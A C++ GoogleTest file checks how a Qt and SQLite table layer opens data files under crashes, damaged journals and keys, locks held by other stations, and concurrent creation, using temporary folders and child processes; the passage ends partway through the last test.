// Opening tables against real files: creation, crashed holders, damaged keys, unknown layouts,
// refused opens, the halt, and the use counters.
#include "startup/table_opening.h"

#include "startup/exit_status.h"
#include "startup/stock_messages.h"
#include "startup/tables/clientes.h"
#include "startup/tables/fechamento.h"
#include "startup/tables/itens.h"
#include "startup/tables/messages.h"
#include "startup/tables/pagamento.h"
#include "startup/tables/servico.h"
#include "tests/startup/access_fixture.h"
#include "tests/startup/whole_orders.h"
#include "tests/support/files.h"
#include "tests/support/child_lines.h"
#include "tests/support/data_folder.h"
#include "tests/support/frozen_station.h"
#include "tests/support/shared_folder.h"
#include "tests/support/table_rows.h"

#include "platform/tables/file_family.h"
#include "platform/tables/restore_mark.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>

#include <grp.h>
#include <pwd.h>
#include <unistd.h>

#include <gtest/gtest.h>
#include <sqlite3.h>

#include <chrono>
#include <csignal>
#include <functional>
#include <map>
#include <memory>
#include <optional>
#include <thread>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

using namespace access_test;
using startup::MessageButton;
using startup::ProgramHalted;

namespace {

// Fills the ROUPA file of the folder with `count` pieces numbered from 1.
void seedPecas(const QString& folder, int count)
{
    TableSet set(folder);
    auto& t = set.table(pecaTable());
    ASSERT_TRUE(t.create());
    ASSERT_TRUE(t.open());
    std::vector<Peca> rows;
    for (int i = 1; i <= count; ++i)
        rows.push_back({i, QStringLiteral("PECA %1").arg(i)});
    ASSERT_TRUE(test_support::addRows(t, rows));
}

// Runs SQL on a table file behind the table layer's back.
void rawSql(const QString& file, const char* sql)
{
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open_v2(QFile::encodeName(file).constData(), &db,
                          SQLITE_OPEN_READWRITE, platform::tables::sealingVfsName()), SQLITE_OK);
    char* error = nullptr;
    const int rc = sqlite3_exec(db, sql, nullptr, nullptr, &error);
    EXPECT_EQ(rc, SQLITE_OK) << (error ? error : "");
    sqlite3_free(error);
    sqlite3_close(db);
}

std::optional<QString> openChecked(Access& a, TableInstance& t, bool createAllowed = true,
                                   bool skipCreation = false)
{
    try {
        startup::OpenTableChecked(a.ctx, t, createAllowed, skipCreation);
    } catch (const ProgramHalted& h) {
        return h.text();
    }
    return std::nullopt;
}

} // namespace

TEST(TableOpening, missingFileIsCreatedEmptyAfterTheConversionFoundNothing)
{
    Access a;
    QStringList converted;
    a.ctx.setLayoutUpgrade([&](const QString& label, const QString& path) {
        converted << label + QLatin1Char('=') + path;
        return startup::LayoutUpgrade::NothingConverted;
    });
    auto& t = a.tables.table(pecaTable());
    EXPECT_EQ(openChecked(a, t), std::nullopt);
    EXPECT_TRUE(t.isOpen());
    EXPECT_EQ(t.openMode(), OpenMode::Shared);
    EXPECT_EQ(t.records(), 0);
    EXPECT_TRUE(a.sink.shown.empty());
    EXPECT_EQ(converted,
              QStringList{QStringLiteral("ROUPA=") + a.folder.file(QStringLiteral("ROUPA.TPS"))});
}

TEST(TableOpening, tableLeftByACrashedHolderOpensWithoutAMessage)
{
    Access a;
    seedPecas(a.folder.path(), 2);
    {   // another context of this program holds it exclusively, then goes away
        TableSet other(a.folder.path());
        ASSERT_TRUE(other.table(pecaTable()).open(OpenMode::Exclusive));
    }
    int ready[2];
    ASSERT_EQ(pipe(ready), 0);
    const pid_t child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) { // a station that dies holding the file exclusively, mid-transaction
        TableSet set(a.folder.path());
        auto& t = set.table(pecaTable());
        if (!t.open(OpenMode::Exclusive) || !set.begin({&t}, 1000))
            _exit(2);
        t.rec = {99, QStringLiteral("NUNCA GRAVADA")};
        if (!t.add())
            _exit(3);
        (void)!write(ready[1], "x", 1);
        pause();
        _exit(0);
    }
    close(ready[1]);
    char c = 0;
    ASSERT_EQ(read(ready[0], &c, 1), 1) << "the child station did not get its exclusive open";
    kill(child, SIGKILL);
    waitpid(child, nullptr, 0);
    close(ready[0]);

    auto& t = a.tables.table(pecaTable());
    EXPECT_EQ(openChecked(a, t), std::nullopt);
    EXPECT_TRUE(t.isOpen());
    EXPECT_EQ(t.records(), 2); // the unfinished transaction was rolled back
    EXPECT_TRUE(a.sink.shown.empty());
}

// A hot journal left by a crashed station that is damaged can never be rolled back: the
// message names it and sends the user to the folder's backup, then the program ends.
TEST(TableOpening, damagedHotJournalIsNamedWithTheWayBack)
{
    Access a;
    seedPecas(a.folder.path(), 5000);
    const QString file = a.folder.file(QStringLiteral("ROUPA.TPS"));
    int ready[2];
    ASSERT_EQ(pipe(ready), 0);
    const pid_t child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) { // a station that dies mid-transaction, its journal hot
        TableSet set(a.folder.path());
        if (!set.table(pecaTable()).open())   // gives this process the folder's key
            _exit(2);
        // A cache too small for the change: the journal is synced and the file written.
        sqlite3* db = nullptr;
        if (sqlite3_open_v2(QFile::encodeName(file).constData(), &db, SQLITE_OPEN_READWRITE,
                            platform::tables::sealingVfsName())
                != SQLITE_OK
            || sqlite3_exec(db, "PRAGMA cache_size = 2; BEGIN; UPDATE rec SET CODIGO = CODIGO + 100000",
                            nullptr, nullptr, nullptr)
                != SQLITE_OK)
            _exit(3);
        (void)!write(ready[1], "x", 1);
        pause();
        _exit(0);
    }
    close(ready[1]);
    char c = 0;
    ASSERT_EQ(read(ready[0], &c, 1), 1);
    kill(child, SIGKILL);
    waitpid(child, nullptr, 0);
    close(ready[0]);

    const QString journal = file + QStringLiteral("-journal");
    {
        QFile j(journal);
        ASSERT_TRUE(j.open(QIODevice::ReadWrite));
        ASSERT_GT(j.size(), 4096);
        ASSERT_TRUE(j.seek(1500));   // inside the first page image
        char b = 0;
        ASSERT_TRUE(j.getChar(&b));
        ASSERT_TRUE(j.seek(1500));
        ASSERT_TRUE(j.putChar(static_cast<char>(b ^ 0x20)));
    }
    auto& t = a.tables.table(pecaTable());
    EXPECT_EQ(openChecked(a, t), QStringLiteral("Disk Error"));
    EXPECT_EQ(a.captions(), (QStringList{QStringLiteral("Diário Danificado"),
                                         QStringLiteral("Erro de Acesso de Arquivo")}));
    ASSERT_FALSE(a.sink.shown.empty());
    EXPECT_TRUE(a.sink.shown.front().text.contains(journal))
        << a.sink.shown.front().text.toStdString();
    EXPECT_TRUE(a.sink.shown.front().text.contains(QStringLiteral("cópia de segurança")));
}

TEST(TableOpening, damagedKeysAreRebuiltWhenTheUserSaysSim)
{
    Access a;
    seedPecas(a.folder.path(), 3);
    const QString file = a.folder.file(QStringLiteral("ROUPA.TPS"));
    rawSql(file, "DROP INDEX k_CHAVE_02");
    a.sink.answers = {MessageButton::Sim};

    auto& t = a.tables.table(pecaTable());
    EXPECT_EQ(openChecked(a, t), std::nullopt);
    ASSERT_EQ(a.sink.shown.size(), 1u);
    EXPECT_EQ(a.sink.shown[0].caption, QStringLiteral("Chave Inválida"));
    EXPECT_EQ(a.sink.shown[0].text,
              file + QStringLiteral(" chave do arquivo é inválida.  Você deseja reconstruir a "
                                    "chave?"));
    ASSERT_TRUE(t.isOpen());
    t.rec.nome = QStringLiteral("peca 2");
    ASSERT_TRUE(t.get(QStringLiteral("CHAVE_02")));
    EXPECT_EQ(t.rec.codigo, 2);
    EXPECT_EQ(t.records(), 3);
}

// A station frozen in the middle of a commit holds the file past every wait. With nobody to ask
// the table cannot be used, as before; the operator asked waits for the station (trying again,
// as often as it takes) or leaves the program without the "Disk Error" halt.
TEST(TableOpening, fileLockedByAFrozenStationIsPutToTheOperator)
{
    using startup::LockedFileAnswer;
    struct Case {
        const char* name;
        bool hook;
        // The answers in turn; before the one marked, the station is let go.
        std::vector<LockedFileAnswer> answers;
        int releaseBeforeAnswer;
        bool opens;
        std::optional<QString> halt;
        QStringList captions;
    };
    const Case cases[] = {
        {"nobody to ask", false, {}, -1, false, QStringLiteral("Disk Error"),
         {QStringLiteral("Erro de Acesso de Arquivo")}},
        {"retried once the station woke up", true, {LockedFileAnswer::Retry}, 0, true,
         std::nullopt, {}},
        {"retried too early, then again", true,
         {LockedFileAnswer::Retry, LockedFileAnswer::Retry}, 1, true, std::nullopt, {}},
        {"left the program", true, {LockedFileAnswer::Quit}, -1, false, QString(), {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Access a;
        seedPecas(a.folder.path(), 2);
        a.tables.setStatementWait(100);
        const QString file = a.folder.file(QStringLiteral("ROUPA.TPS"));
        test_support::FrozenStation station(a.folder.path(), pecaTable());
        ASSERT_TRUE(station.holding());
        QStringList asked;
        if (c.hook)
            a.ctx.setLockedFile([&](const QString& path, startup::LockedFileCause cause) {
                const int turn = static_cast<int>(asked.size());
                asked << path;
                EXPECT_EQ(cause, startup::LockedFileCause::Locked);
                if (turn == c.releaseBeforeAnswer)
                    station.release();
                return turn < static_cast<int>(c.answers.size()) ? c.answers[turn]
                                                                  : LockedFileAnswer::Quit;
            });
        auto& t = a.tables.table(pecaTable());
        std::optional<QString> halt;
        int haltCode = -1;
        try {
            startup::OpenTableChecked(a.ctx, t);
        } catch (const ProgramHalted& h) {
            halt = h.text();
            haltCode = h.code();
        }
        EXPECT_EQ(halt, c.halt);
        if (halt) {
            EXPECT_EQ(haltCode, startup::ErrorExitCode);
        }
        EXPECT_EQ(a.captions(), c.captions);
        if (!c.captions.isEmpty()) {
            EXPECT_TRUE(a.sink.shown.back().text.contains(QStringLiteral("(32)")))
                << a.sink.shown.back().text.toStdString();
        }
        EXPECT_EQ(asked, QStringList(c.answers.size(), file));
        EXPECT_EQ(t.isOpen(), c.opens);
        if (c.opens) {
            EXPECT_EQ(t.records(), 2);
        }
    }
}

// A copy of the folder holds the file (read, nobody else writing: the backup's hold) or a
// station has it for itself alone: the file is in use. The opening waits a moment for it; then
// the operator is asked, told it is in use (not locked), and waits or leaves without the
// "Disk Error" halt, which remains only for a context with nobody to ask.
TEST(TableOpening, fileHeldByACopyOfTheFolderIsWaitedForAndPutToTheOperator)
{
    using startup::LockedFileAnswer;
    struct Case {
        const char* name;
        int holdMode;
        bool hook;
        int letGoAfterMs;                  // -1: held until the operator is asked
        std::vector<LockedFileAnswer> answers;
        bool opens;
        std::optional<QString> halt;
    };
    const int copying = OpenMode::ReadOnly | OpenMode::DenyWrite;
    const Case cases[] = {
        {"let go during the wait", copying, true, 800, {}, true, std::nullopt},
        {"retried once the copy ended", copying, true, -1, {LockedFileAnswer::Retry}, true,
         std::nullopt},
        {"left the program", copying, true, -1, {LockedFileAnswer::Quit}, false, QString()},
        {"a station with it for itself alone", OpenMode::Exclusive, true, -1,
         {LockedFileAnswer::Retry}, true, std::nullopt},
        {"nobody to ask", copying, false, -1, {}, false, QStringLiteral("Disk Error")},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Access a;
        seedPecas(a.folder.path(), 2);
        const QString file = a.folder.file(QStringLiteral("ROUPA.TPS"));
        auto holder = std::make_unique<TableSet>(a.folder.path());
        ASSERT_TRUE(holder->table(pecaTable()).open(c.holdMode));
        std::thread letGo;
        if (c.letGoAfterMs >= 0)
            letGo = std::thread([&] {
                std::this_thread::sleep_for(std::chrono::milliseconds(c.letGoAfterMs));
                holder.reset();
            });
        std::vector<startup::LockedFileCause> causes;
        if (c.hook)
            a.ctx.setLockedFile([&](const QString& path, startup::LockedFileCause cause) {
                EXPECT_EQ(path, file);
                causes.push_back(cause);
                const std::size_t turn = causes.size() - 1;
                holder.reset();
                return turn < c.answers.size() ? c.answers[turn] : LockedFileAnswer::Quit;
            });
        auto& t = a.tables.table(pecaTable());
        std::optional<QString> halt;
        QElapsedTimer clock;
        clock.start();
        try {
            startup::OpenTableChecked(a.ctx, t);
        } catch (const ProgramHalted& h) {
            halt = h.text();
        }
        if (letGo.joinable())
            letGo.join();
        EXPECT_EQ(halt, c.halt);
        EXPECT_EQ(causes, std::vector<startup::LockedFileCause>(
                              c.answers.size(), startup::LockedFileCause::InUse));
        EXPECT_EQ(t.isOpen(), c.opens);
        if (c.opens) {
            EXPECT_EQ(t.records(), 2);
        }
        if (c.halt == QStringLiteral("Disk Error")) {
            EXPECT_EQ(a.captions(), QStringList{QStringLiteral("Erro de Acesso de Arquivo")});
            EXPECT_GE(clock.elapsed(), 2500);   // it waited before it gave up
        } else {
            EXPECT_TRUE(a.sink.shown.empty());
        }
    }
}

// Every way the opening ends the program: the message shown, the halt, and the data left alone.
TEST(TableOpening, unusableTableEndsTheProgramAfterItsMessage)
{
    struct Case {
        const char* name;
        std::function<void(Access&)> prepare;
        std::deque<MessageButton> answers;
        bool createAllowed;
        bool skipCreation;
        QStringList captions;
        QString errorInLastMessage;
        QString halt;
    };
    const auto roupa = [](Access& a) { return a.folder.file(QStringLiteral("ROUPA.TPS")); };
    const Case cases[] = {
        {"missing file, creation not allowed", [](Access&) {}, {}, false, false,
         {QStringLiteral("Erro de criação de Arquivo")}, QStringLiteral("(2)"),
         QStringLiteral("Erro de criação de Arquivo!")},
        {"missing file, creation skipped", [](Access&) {}, {}, true, true,
         {QStringLiteral("Erro de Acesso de Arquivo")}, QStringLiteral("(2)"),
         QStringLiteral("Disk Error")},
        {"damaged keys, rebuild refused",
         [&](Access& a) {
             seedPecas(a.folder.path(), 2);
             rawSql(roupa(a), "DROP INDEX k_CHAVE_02");
         },
         {MessageButton::Nao}, true, false, {QStringLiteral("Chave Inválida")}, {},
         QStringLiteral("Chave Inválida!")},
        {"damaged unique key over duplicated values",
         [&](Access& a) {
             seedPecas(a.folder.path(), 2);
             rawSql(roupa(a), "DROP INDEX k_CHAVE_01; UPDATE rec SET CODIGO = 1");
         },
         {MessageButton::Sim}, true, false,
         {QStringLiteral("Chave Inválida"), QStringLiteral("Erro de reconstrução de chave")},
         QStringLiteral("reparando chave"), QStringLiteral("Erro reconstruindo chave!")},
        {"file of another layout",
         [](Access& a) {
             TableSet set(a.folder.path());
             auto& old = set.table(pecaAntigaTable());
             ASSERT_TRUE(old.create());
             ASSERT_TRUE(old.open());
             old.rec = {7, QStringLiteral("TOALHA"), QStringLiteral("AZUL")};
             ASSERT_TRUE(old.add());
         },
         {}, true, false, {QStringLiteral("Arquivo Inválido")}, QStringLiteral("(47)"),
         QStringLiteral("Arquivo Inválido!")},
        {"wrong owner password",
         [](Access& a) {
             auto owners = OwnerPasswords::defaults();
             owners.dataFile = "OUTRA";
             TableSet set(a.folder.path(), {}, owners);
             ASSERT_TRUE(set.table(pecaTable()).create());
         },
         // Said as it is, not as a disk error; the message is the halt's, which has no text.
         {}, true, false, {QStringLiteral("Senhas dos Donos")},
         QStringLiteral("não abrem os arquivos desta pasta"), QString()},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Access a;
        c.prepare(a);
        const QByteArray before = [&] {
            QFile f(roupa(a));
            return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
        }();
        a.sink.answers = c.answers;
        auto& t = a.tables.table(pecaTable());
        EXPECT_EQ(openChecked(a, t, c.createAllowed, c.skipCreation), c.halt);
        EXPECT_EQ(a.captions(), c.captions);
        if (!a.sink.shown.empty()) {
            EXPECT_TRUE(a.sink.shown.back().text.contains(c.errorInLastMessage))
                << a.sink.shown.back().text.toStdString();
        }
        EXPECT_FALSE(t.isOpen());
        if (c.captions.contains(QStringLiteral("Arquivo Inválido"))) {
            QFile f(roupa(a));
            ASSERT_TRUE(f.open(QIODevice::ReadOnly));
            EXPECT_EQ(f.readAll(), before) << "a file of another layout must be kept as it was";
        }
    }
}

TEST(TableOpening, conversionThatSucceedsOpensTheConvertedFile)
{
    // The file in an older layout, or missing under today's name while an older copy waits.
    for (const bool oldFilePresent : {true, false}) {
        SCOPED_TRACE(oldFilePresent ? "older layout" : "missing file");
        Access a;
        if (oldFilePresent) {
            TableSet set(a.folder.path());
            ASSERT_TRUE(set.table(pecaAntigaTable()).create());
        }
        int calls = 0;
        a.ctx.setLayoutUpgrade([&](const QString& label, const QString&) {
            ++calls;
            TableSet set(a.folder.path()); // stands in for the conversion: today's layout
            auto& converted = set.table(pecaTable());
            if (label != QLatin1String("ROUPA") || !converted.create() || !converted.open())
                return startup::LayoutUpgrade::Failed;
            converted.rec = {3, QStringLiteral("CONVERTIDA")};
            return converted.add() ? startup::LayoutUpgrade::Converted
                                   : startup::LayoutUpgrade::Failed;
        });
        auto& t = a.tables.table(pecaTable());
        EXPECT_EQ(openChecked(a, t), std::nullopt);
        EXPECT_TRUE(t.isOpen());
        EXPECT_EQ(t.records(), 1); // the converted file, not a new empty one
        EXPECT_EQ(calls, 1);
        EXPECT_TRUE(a.sink.shown.empty());

        // A table the conversion does not know is never handed to it.
        auto& ajuda = a.tables.table(ajudaTable());
        EXPECT_TRUE(startup::ConvertAndReopenTable(a.ctx, ajuda, OpenMode::Shared));
        EXPECT_EQ(calls, 1);
    }
}

// First start on several stations: the file another station just created is opened, not replaced.
TEST(TableOpening, fileCreatedMeanwhileByAnotherStationIsOpenedNotReplaced)
{
    Access a;
    TableSet station(a.folder.path());
    a.ctx.setLayoutUpgrade([&](const QString&, const QString&) {
        // Runs between our failed open and our creation: the other station creates the file,
        // writes its first record and closes it again.
        auto& theirs = station.table(pecaTable());
        if (theirs.create() && theirs.open()) {
            theirs.rec = {1, QStringLiteral("DA OUTRA ESTACAO")};
            (void)theirs.add();
            theirs.close();
        }
        return startup::LayoutUpgrade::Failed;
    });
    auto& t = a.tables.table(pecaTable());
    EXPECT_EQ(openChecked(a, t), std::nullopt);
    EXPECT_TRUE(t.isOpen());
    EXPECT_EQ(t.records(), 1);
    EXPECT_TRUE(a.sink.shown.empty());

    // The creation itself refused because the other station holds the file open.
    Access b;
    seedPecas(b.folder.path(), 2);
    TableSet holder(b.folder.path());
    ASSERT_TRUE(holder.table(pecaTable()).open());
    auto& mine = b.tables.table(pecaTable());
    EXPECT_TRUE(startup::CreateAndOpenTable(b.ctx, mine));
    EXPECT_TRUE(mine.isOpen());
    EXPECT_EQ(mine.records(), 2);
    EXPECT_TRUE(b.sink.shown.empty());
}

// The first orders of a new shop taken at once on three stations: each opens, with creation,
// the closed-dates table nobody has made yet. One creates it; the others wait for its file and
// open it, never halting with a creation error. Rounds of three stations let go at one moment.
TEST(TableOpening, stationsMeetingATableNotMadeYetAllOpenTheOneTheFirstMade)
{
    constexpr int Rounds = 10;
    constexpr int Stations = 3;
    for (int round = 0; round < Rounds; ++round) {
        SCOPED_TRACE("round " + std::to_string(round));
        test_support::DataFolder folder;
        std::vector<std::unique_ptr<QProcess>> stations;
        for (int i = 0; i < Stations; ++i) {
            auto& station = stations.emplace_back(std::make_unique<QProcess>());
            station->start(QStringLiteral(OPENING_CHILD),
                           {folder.path(), QStringLiteral("FECHAMENTO")});
            ASSERT_TRUE(station->waitForStarted(10000));
        }
        for (auto& station : stations) {
            ASSERT_EQ(test_support::nextLine(*station).toStdString(), "pronto");
        }
        for (auto& station : stations)
            station->write("vai\n");
        for (auto& station : stations) {
            ASSERT_TRUE(station->waitForFinished(60000));
            const QString said = QString::fromLocal8Bit(station->readAllStandardOutput());
            EXPECT_EQ(station->exitCode(), 0) << said.toStdString();
            EXPECT_EQ(QString(said).remove(QStringLiteral("aguardando\n")).trimmed(),
                      QStringLiteral("aberto"));
        }
        EXPECT_EQ(QDir(folder.path()).entryList({QStringLiteral("FECHAMEN*")}, QDir::Files),
                  QStringList({QStringLiteral("FECHAMEN.TPS"), QStringLiteral("FECHAMEN.TPS.lck")}));
    }
}

namespace {

using test_support::nextLine;

// The other station, started on FECHAMENTO of `folder`: it holds the file for its creation and
// has not placed it yet.
void startCreator(QProcess& creator, const QString& folder)
{
    creator.start(QStringLiteral(OPENING_CHILD),
                  {folder, QStringLiteral("FECHAMENTO"), QStringLiteral("criando")});
    ASSERT_TRUE(creator.waitForStarted(10000));
    ASSERT_EQ(nextLine(creator), QStringLiteral("criando"));
}

// The other station back: it places its file, with one closed month, and ends.
void creatorFinishes(QProcess& creator)
{
    creator.write("fim\n");
    ASSERT_TRUE(creator.waitForFinished(60000));
    EXPECT_EQ(creator.exitCode(), 0);
    EXPECT_EQ(nextLine(creator), QStringLiteral("criado"));
}

// Our station, started on FECHAMENTO of `folder` (`more`: its wait for a creation elsewhere, in
// milliseconds), told to open the table.
void startOpener(QProcess& opener, const QString& folder, const QStringList& more = {})
{
    opener.start(QStringLiteral(OPENING_CHILD),
                 QStringList{folder, QStringLiteral("FECHAMENTO")} + more);
    ASSERT_TRUE(opener.waitForStarted(10000));
    ASSERT_EQ(nextLine(opener), QStringLiteral("pronto"));
    opener.write("vai\n");
}

// Only the creator's file is in `folder`, with its month.
void expectOnlyTheCreatorsFile(const QString& folder)
{
    EXPECT_EQ(QDir(folder).entryList({QStringLiteral("FECHAMEN*")}, QDir::Files),
              QStringList({QStringLiteral("FECHAMEN.TPS"), QStringLiteral("FECHAMEN.TPS.lck")}));
    TableSet set(folder);
    auto& closed = set.table(startup::fechamentoTable());
    ASSERT_TRUE(closed.open());
    EXPECT_EQ(closed.records(), 1);
    ASSERT_TRUE(closed.next());
    EXPECT_EQ(closed.rec.mesAno, QStringLiteral("122026"));
}

} // namespace

// The same meeting with the other station stopped in the middle of its creation: it holds the
// file for the creation and has not placed it yet when ours opens the table. Ours says it is
// waiting, and once the other finishes it opens the other's file, with the month written there,
// never halting with a creation error nor making a second file.
TEST(TableOpening, aTableAnotherStationIsCreatingIsWaitedForAndItsFileOpened)
{
    test_support::DataFolder folder;
    QProcess creator;
    ASSERT_NO_FATAL_FAILURE(startCreator(creator, folder.path()));

    QProcess opener;
    ASSERT_NO_FATAL_FAILURE(startOpener(opener, folder.path()));
    const QString waiting = nextLine(opener);
    ASSERT_NO_FATAL_FAILURE(creatorFinishes(creator));
    ASSERT_TRUE(opener.waitForFinished(60000));
    const QString said = waiting + QLatin1Char('\n')
        + QString::fromLocal8Bit(opener.readAllStandardOutput()).trimmed();
    EXPECT_EQ(opener.exitCode(), 0) << said.toStdString();
    EXPECT_EQ(said, QStringLiteral("aguardando\naberto"));

    expectOnlyTheCreatorsFile(folder.path());
}

// The other station frozen in the middle of its creation (a suspended computer, a stalled
// mount), held past the whole wait: ours puts the file to the operator as a file in use, and
// never halts with a creation error. "Tentar novamente" once the other station is back opens
// its file; tried too early, the question comes again; "Sair" leaves with nothing made.
TEST(TableOpening, aTableAStationFrozeWhileCreatingIsPutToTheOperatorAfterTheWait)
{
    struct Case {
        const char* name;
        std::vector<const char*> answers;
        int backBeforeAnswer;   // the creator finishes before this answer; -1: after them all
        bool opens;
    };
    const Case cases[] = {
        {"retried once the other station is back", {"tentar"}, 0, true},
        {"retried too early, then again", {"tentar", "tentar"}, 1, true},
        {"left the program", {"sair"}, -1, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        test_support::DataFolder folder;
        QProcess creator;
        ASSERT_NO_FATAL_FAILURE(startCreator(creator, folder.path()));

        // The wait shortened: what matters is that it ran out with the file still held.
        QProcess opener;
        ASSERT_NO_FATAL_FAILURE(startOpener(opener, folder.path(), {QStringLiteral("200")}));
        EXPECT_EQ(nextLine(opener), QStringLiteral("aguardando"));
        for (std::size_t turn = 0; turn < c.answers.size(); ++turn) {
            EXPECT_EQ(nextLine(opener), QStringLiteral("em uso FECHAMEN.TPS"));
            if (static_cast<int>(turn) == c.backBeforeAnswer) {
                ASSERT_NO_FATAL_FAILURE(creatorFinishes(creator));
            }
            opener.write(QByteArray(c.answers[turn]) + '\n');
        }
        ASSERT_TRUE(opener.waitForFinished(60000));
        const QString said = QString::fromLocal8Bit(opener.readAllStandardOutput()).trimmed();
        if (c.opens) {
            EXPECT_EQ(opener.exitCode(), 0) << said.toStdString();
            EXPECT_EQ(said, QStringLiteral("aberto"));
        } else {
            EXPECT_EQ(opener.exitCode(), 2) << said.toStdString();
            EXPECT_EQ(said, QString());   // no creation error: the operator chose to leave
            EXPECT_FALSE(QFileInfo::exists(folder.file(QStringLiteral("FECHAMEN.TPS"))));
            ASSERT_NO_FATAL_FAILURE(creatorFinishes(creator));
        }

        expectOnlyTheCreatorsFile(folder.path());
    }
}

namespace {

// Every file of the folder with its bytes.
std::map<QString, QByteArray> folderBytes(const QString& folder)
{
    std::map<QString, QByteArray> out;
    const QDir dir(folder);
    for (const QString& name : dir.entryList(QDir::Files | QDir::Hidden)) {
        if (name.endsWith(QStringLiteral(".lck")))
            continue;
        QFile f(dir.filePath(name));
        if (f.open(QIODevice::ReadOnly))
            out[name] = f.readAll();
    }
    return out;
}

} // namespace

// A station stopped in the middle of a write over three files (an order deleted with its items
// and payment), then the folder moved, as the restore steps of the README or another mount path
// do: under the new path none of its tables opens, the old path is named, and nothing in it is
// touched. Back under the old path, one opening undoes the write whole.
TEST(TableOpening, aWriteStoppedMidwayInAFolderMovedSinceIsUndoneOnlyWhereItWasMade)
{
    QTemporaryDir base;
    ASSERT_TRUE(base.isValid());
    const QString made = QDir(base.path()).filePath(QStringLiteral("dados"));
    const QString moved = QDir(base.path()).filePath(QStringLiteral("dados-danificada"));
    ASSERT_NO_FATAL_FAILURE(startup_test::makeFolderWithAWriteStoppedMidway(
        QStringLiteral(INTERRUPTED_WRITE_CHILD), made));
    const auto stopped = folderBytes(made);
    ASSERT_TRUE(QDir().rename(made, moved));

    for (const TableDecl* decl : {&startup::servicoTable().decl(), &startup::itensTable().decl(),
                                  &startup::pagamentoTable().decl(),
                                  &startup::clientesTable().decl()}) {
        SCOPED_TRACE(decl->label.toStdString());
        TableSet set(moved);
        ScriptedSink sink;
        startup::ProgramHalt halt(sink, &startup::ProgramHalt::throwHalted);
        startup::DataContext ctx(set, sink, halt);
        auto& t = set.instance(*decl);
        EXPECT_THROW(startup::OpenTableChecked(ctx, t), ProgramHalted);
        EXPECT_FALSE(t.isOpen());
        ASSERT_EQ(sink.shown.size(), 1u);
        EXPECT_EQ(sink.shown[0].caption, QStringLiteral("Gravação Interrompida"));
        EXPECT_TRUE(sink.shown[0].text.contains(QStringLiteral("quando a pasta estava em %1.")
                                                    .arg(QDir::toNativeSeparators(made))))
            << sink.shown[0].text.toStdString();
        // Refused below the opening routine too, for whoever opens a file of the folder.
        TableSet plain(moved);
        EXPECT_TRUE(platform::tables::refusedForWriteElsewhere(plain.instance(*decl).open()));
    }
    EXPECT_EQ(folderBytes(moved), stopped);   // nothing read, rolled back or made

    ASSERT_TRUE(QDir().rename(moved, made));
    {
        TableSet set(made);
        ScriptedSink sink;
        startup::ProgramHalt halt(sink, &startup::ProgramHalt::throwHalted);
        startup::DataContext ctx(set, sink, halt);
        startup::OpenTableChecked(ctx, set.table(startup::servicoTable()));
        startup::OpenTableChecked(ctx, set.table(startup::itensTable()));
        startup::OpenTableChecked(ctx, set.table(startup::pagamentoTable()));
        EXPECT_TRUE(sink.shown.empty());
        EXPECT_EQ(set.table(startup::servicoTable()).records(), 3);
        EXPECT_EQ(set.table(startup::itensTable()).records(), 6);
        EXPECT_EQ(set.table(startup::pagamentoTable()).records(), 3);
        ctx.closeAll();
    }
    // Undone, the folder opens under any path.
    ASSERT_TRUE(QDir().rename(made, moved));
    TableSet set(moved);
    EXPECT_TRUE(set.table(startup::itensTable()).open());
}

TEST(TableOpening, exclusiveModeIsUsedOnlyWhenTheDefaultIsDeclined)
{
    Access a;
    auto& t = a.tables.table(pecaTable());
    startup::OpenTableChecked(a.ctx, t, true, false, OpenMode::Exclusive, false);
    ASSERT_TRUE(t.isOpen());
    EXPECT_EQ(t.openMode(), OpenMode::Exclusive);
    TableSet other(a.folder.path());
    EXPECT_EQ(other.table(pecaTable()).open().runtimeCode, 5);
}

TEST(TableOpening, useCountersShareOneOpenAndTheLastUserCloses)
{
    Access a;
    auto& t = a.tables.table(pecaTable());
    startup::openTableCounted(a.ctx, t);
    startup::openTableCounted(a.ctx, t);
    EXPECT_EQ(a.tables.useCounter(pecaTable()), 2);
    startup::closeTableCounted(a.ctx, t);
    EXPECT_TRUE(t.isOpen());
    startup::closeTableCounted(a.ctx, t);
    EXPECT_FALSE(t.isOpen());
    startup::closeTableCounted(a.ctx, t); // one close too many changes nothing
    EXPECT_EQ(a.tables.useCounter(pecaTable()), 0);
    startup::openTableCounted(a.ctx, t);
    EXPECT_TRUE(t.isOpen());
}

TEST(ProgramHalt, closesTheContextTablesAndRollsBackBeforeEnding)
{
    Access a;
    auto& t = a.tables.table(pecaTable());
    startup::openTableCounted(a.ctx, t);
    ASSERT_TRUE(a.tables.begin({&t}, 1000));
    t.rec = {5, QStringLiteral("MEIA GRAVACAO")};
    ASSERT_TRUE(t.add());

    EXPECT_THROW(startup::ShowStockMessageFor(a.ctx, 1, QStringLiteral("ROUPA")), ProgramHalted);
    EXPECT_FALSE(a.tables.inTransaction());
    EXPECT_FALSE(t.isOpen());
    EXPECT_EQ(a.tables.useCounter(pecaTable()), 0);
    TableSet other(a.folder.path());
    auto& check = other.table(pecaTable());
    ASSERT_TRUE(check.open(OpenMode::Exclusive)); // nobody holds it any more
    EXPECT_EQ(check.records(), 0);
}

TEST(ProgramHalt, hookShowsTheHaltTextOnceUnderSuspender)
{
    Access a;
    a.halt.setHookInstalled(true);
    try {
        a.halt.halt(0, QStringLiteral("Disk Error"));
    } catch (const ProgramHalted& h) {
        EXPECT_EQ(h.text(), QStringLiteral("Disk Error"));
    }
    ASSERT_EQ(a.sink.shown.size(), 1u);
    EXPECT_EQ(a.sink.shown[0].caption, QStringLiteral("Suspender"));
    EXPECT_EQ(a.sink.shown[0].text, QStringLiteral("Disk Error"));
    EXPECT_EQ(a.sink.shown[0].icon, startup::MessageIcon::Stop);
    EXPECT_EQ(a.sink.shown[0].buttons, std::vector{MessageButton::Ok});
    EXPECT_FALSE(a.halt.hookInstalled());

